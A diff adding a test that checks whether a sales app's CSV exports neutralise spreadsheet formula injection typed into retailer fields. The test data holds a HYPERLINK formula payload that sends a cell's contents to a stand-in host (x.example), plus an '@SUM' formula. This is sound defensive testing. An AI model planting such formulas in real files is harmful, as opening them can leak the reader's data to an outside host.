@@ -383,3 +383,25 @@ describe('correction history', () => {
     expect((await sugarOf(demoOrder)).billed_qty).toBe(line.billed_qty);
   });
 });
+
+describe('CSV exports of what representatives typed', () => {
+  it('keep a text a spreadsheet would run as a formula as text, and amounts as plain numbers', async () => {
+    const distributor = (s.sql.prepare('select distributor_id from user_distributor where user_id = ? order by distributor_id').get(Number(demo)) as any).distributor_id;
+    const added = await s.post('addRetailer', {
+      ownername: '+91 owner', shopname: '=HYPERLINK("http://x.example/?"&A1,"Open")', mobile: '9876500077', taxid: '',
+      address: '@SUM(1+1), Market Road', super_order_user: String(distributor), pincode: '560041', creditlimit: '1000',
+      ...at(10, 10), uid: demo, retailer_type: 'A',
+    });
+    expect(added.status).toBe(100);
+    const rid = added.data.rid;
+    s.clock.advance(60_000);
+    expect((await s.post('retailerVisit', { uid: demo, rid, reason_id: '1' })).status).toBe(100);
+    const products = (await s.post('getProductList', { uid: demo, rid })).data;
+    const oid = (await s.post('bookOrder', { order_by: rid, order_book_by: demo, itemlist: [{ pid: products[0].pid, s_rate: products[0].rate, qty: 2 }] })).data.oid;
+
+    const visits = (await get(`export/visits.csv?from=${TODAY}&to=${TODAY}&rep=${demo}`, manager)).text.split('\r\n');
+    expect(visits.find((l) => l.includes('HYPERLINK'))).toMatch(/^2026-03-10,\d\d:\d\d,Demo Representative,"'=HYPERLINK\(""http:\/\/x\.example\/\?""&A1,""Open""\)",Stock Available,[\d.]+,AT_SHOP$/);
+    const orders = (await get(`export/orders.csv?from=${TODAY}&to=${TODAY}&rep=${demo}`, manager)).text.split('\r\n');
+    expect(orders.find((l) => l.startsWith(`${oid},`))).toMatch(new RegExp(`^${oid},2026-03-10,\\d\\d:\\d\\d,Demo Representative,"'=HYPERLINK\\(""http://x\\.example/\\?""&A1,""Open""\\)",RETAILER,CONFIRM,\\d+\\.\\d\\d,\\d+\\.\\d\\d,\\d+(\\.\\d+)?,\\d+\\.\\d\\d,0$`));
+  });
+});
